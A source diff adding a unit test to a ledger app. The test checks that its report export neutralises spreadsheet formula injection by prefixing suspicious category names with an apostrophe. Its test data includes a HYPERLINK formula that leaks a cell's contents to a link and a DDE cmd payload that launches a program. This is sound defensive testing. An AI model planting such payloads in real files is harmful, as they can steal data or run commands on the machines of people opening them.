@@ -216,6 +216,56 @@ TEST(ReportView, TheBandsButtons) {
     }
 }
 
+// Category names a statement brought in that a spreadsheet would read as
+// formulas go to the clipboard with an apostrophe; the money beside them,
+// and the Details table on the screen, keep their text as it is.
+TEST(ReportView, ExportGuardsRowNamesASpreadsheetWouldReadAsFormulas) {
+    TempHome home;
+    model::Ledger l = regtest::basic_ledger();
+    const std::string link = "=HYPERLINK(\"//x?\"&A1,\"x\")";  // no ":", which would make it a subcategory
+    const std::string cmd = "=cmd|' /C calc'!A0";
+    l.categories.push_back({link, model::CatKind::Expense});
+    l.categories.push_back({cmd, model::CatKind::Expense});
+    l.categories.push_back({"-Misc", model::CatKind::Expense});
+    const auto spend = [&](uint64_t id, const std::string& category, double amount) {
+        model::Transaction t;
+        t.id = id;
+        t.account = l.accounts.front().id;
+        t.date = TODAY;
+        t.payee = "Imported";
+        t.category = category;
+        t.amount = amount;
+        l.transactions.push_back(t);
+    };
+    spend(9001, link, -30);
+    spend(9002, cmd, -1234.5);
+    spend(9003, "-Misc", 2);  // a refund: spent -$2.00
+    auto app = make(std::move(l));
+    std::vector<std::string> clipboard;
+    app->desktop.set_clipboard = [&](const std::string& text) { clipboard.push_back(text); };
+    Headless h;
+    app->open_report(ReportKey::standard(2));  // Spending by Category, this month
+    frames(h, *app);
+    EXPECT_TRUE(in_details(link));
+    EXPECT_TRUE(in_details("-Misc"));
+    EXPECT_FALSE(in_details("'-Misc"));
+    click_text(h, *app, "central", "Export");
+    ASSERT_EQ(clipboard.size(), 1u);
+    const std::string& text = clipboard[0];
+    const auto line_starting = [&](const std::string& start) {
+        const size_t at = text.find("\n" + start);
+        if (at == std::string::npos) return std::string();
+        return text.substr(at + 1, text.find('\n', at + 1) - at - 1);
+    };
+    EXPECT_EQ(line_starting("\"'=HYPERLINK(").rfind("\"'=HYPERLINK(\"\"//x?\"\"&A1,\"\"x\"\")\",$30.00,", 0), 0u)
+        << text;
+    EXPECT_EQ(line_starting("'=cmd").rfind("'=cmd|' /C calc'!A0,\"$1,234.50\",", 0), 0u) << text;
+    EXPECT_EQ(line_starting("'-Misc").rfind("'-Misc,-$2.00,-", 0), 0u) << text;
+    EXPECT_EQ(line_starting("Total,").rfind("Total,\"$1,262.50\",100%,", 0), 0u) << text;
+    EXPECT_EQ(text.find("\n="), std::string::npos) << text;
+    EXPECT_EQ(text.find("\n-"), std::string::npos) << text;
+}
+
 TEST(ReportView, ExportCopiesTheTableAndEditOpensTheDialog) {
     TempHome home;
     auto app = make();
